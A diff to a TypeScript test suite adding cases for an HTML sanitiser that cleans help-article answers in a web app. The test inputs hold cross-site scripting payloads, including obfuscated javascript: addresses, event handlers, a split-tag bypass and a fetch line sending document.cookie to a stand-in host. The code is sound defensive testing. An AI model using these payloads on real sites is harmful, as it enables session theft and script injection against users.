@@ -4,6 +4,7 @@ import { HttpResp } from '../src/module/http/engine/http_resp';
 import { Settings } from '../src/common/settings';
 import { request as httpRequest } from 'node:http';
 import { mediaTypeOf } from './files';
+import { sanitiseHtml } from './html_sanitise';
 import { encodePng } from './samples';
 import { signWith, unsignedInHeaders } from './signature';
 import { fixtures } from './state';
@@ -249,6 +250,61 @@ describe('the web host', () => {
     const reply = await double.app.inject({ method: 'GET', url, headers: { host: 'localhost:4321' } });
     expect([reply.statusCode, reply.headers['content-type']]).toEqual([status, 'text/html; charset=utf-8']);
     expect(reply.body).toContain(shows);
+  });
+
+  it.each<[string, string, string]>([
+    [
+      'rich text',
+      '<p class="tip">先<b>认证</b>，再<a href="https://vinzo.example/">报名</a>。</p>',
+      '<p class="tip">先<b>认证</b>，再<a href="https://vinzo.example/">报名</a>。</p>',
+    ],
+    ['a script', '<p>a</p><script>document.cookie</script><SCRIPT src="x.js"></SCRIPT>', '<p>a</p>'],
+    [
+      'an event handler',
+      '<img src="/x.png" onerror="alert(1)"><p onclick=\'x()\'>a</p>',
+      '<img src="/x.png"><p>a</p>',
+    ],
+    [
+      'a script address',
+      '<a href="javascript:alert(1)">a</a><a href=" JaVa&#x09;script&colon;x">b</a>',
+      '<a>a</a><a>b</a>',
+    ],
+    [
+      'embedded documents and styles',
+      '<iframe src="https://e.example"></iframe><svg><script>x</script></svg><style>*{}</style><div style="x">d</div>',
+      '<div>d</div>',
+    ],
+    ['a script split by a tag', '<scr<script>ipt>alert(1)</script>', '&lt;scr'],
+    ['a script never closed', '<p>a</p><script>alert(1)', '<p>a</p>'],
+    ['comments and declarations', '<!-- <script>x</script> --><!doctype html><p>a</p>', '<p>a</p>'],
+    [
+      'text that looks like markup',
+      '1 < 2 & 3 > "2" &amp; &lt;b&gt;',
+      '1 &lt; 2 &amp; 3 &#62; &#34;2&#34; &amp; &lt;b&gt;',
+    ],
+  ])('keeps the markup of a help answer and removes what runs: %s', (_, answer, kept) => {
+    expect(sanitiseHtml(answer)).toBe(kept);
+  });
+
+  it('serves a help answer with script, handlers and a script address without them', async () => {
+    const articles = fixtures()['help_articles'] as Array<{ id: string; problemAnswer: string }>;
+    const article = articles.find((a) => a.id === '9401')!;
+    const before = article.problemAnswer;
+    article.problemAnswer =
+      '<p>答案</p><script>fetch("//x.example/?" + document.cookie)</script>' +
+      '<img src="/x.png" onerror="alert(document.cookie)"><a href="javascript:alert(1)">更多</a>';
+    try {
+      const reply = await double.app.inject({
+        method: 'GET',
+        url: '/h5/helper/9401',
+        headers: { host: 'localhost:4321' },
+      });
+      const body = reply.body.slice(reply.body.indexOf('<body>'));
+      expect(body).toContain('<p>答案</p><img src="/x.png"><a>更多</a>');
+      expect(body).not.toMatch(/<script|onerror|javascript:/i);
+    } finally {
+      article.problemAnswer = before;
+    }
   });
 
   it('answers every question of the help list with its name and answer', async () => {
